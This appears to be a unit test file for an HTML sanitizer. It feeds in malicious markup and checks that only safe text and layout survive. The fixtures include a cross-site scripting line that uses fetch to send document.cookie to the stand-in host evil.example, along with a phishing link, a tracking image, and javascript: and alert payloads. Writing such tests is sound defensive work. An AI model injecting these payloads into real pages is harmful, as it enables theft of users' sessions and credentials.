import { sanitizeHtml } from './sanitizeHtml';

describe('sanitizeHtml', () => {
  it('drops a script, an event handler, a remote image and a link, keeping text and layout', () => {
    const html =
      '<p onclick="steal()"><strong>Holder:</strong> Ada</p>' +
      '<script>fetch("https://evil.example/?c=" + document.cookie)</script>' +
      '<img src="https://evil.example/track.png" onerror="steal()">' +
      '<p>Pay to <a href="https://evil.example/phish" target="_blank">my bank</a></p>';
    expect(sanitizeHtml(html)).toBe('<p><strong>Holder:</strong> Ada</p><p>Pay to my bank</p>');
  });

  it.each([
    ['an iframe with content', '<iframe src="https://x.example">inner</iframe>ok', 'ok'],
    ['a style block', '<style>p{display:none}</style><p>ok</p>', '<p>ok</p>'],
    ['a script in odd case, unclosed', 'ok<ScRiPt>alert(1)', 'ok'],
    ['a quoted ">" inside an attribute', '<p title="a>b" onmouseover="x()">ok</p>', '<p>ok</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">text</a>', 'text'],
    ['a comment', 'a<!-- <script>x</script> -->b', 'ab'],
    ['a stray "<" and "&"', 'a < b & c &amp; d', 'a &lt; b &amp; c &amp; d'],
    ['line breaks and lists', '<ul><li>one<br/></li></ul>', '<ul><li>one<br></li></ul>'],
    ['a style attribute', '<span style="background:url(https://x.example)">ok</span>', '<span>ok</span>'],
  ])('removes %s', (_name, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it('gives an empty text for anything but text', () => {
    expect(sanitizeHtml(null)).toBe('');
    expect(sanitizeHtml({ html: '<p>x</p>' })).toBe('');
  });
});
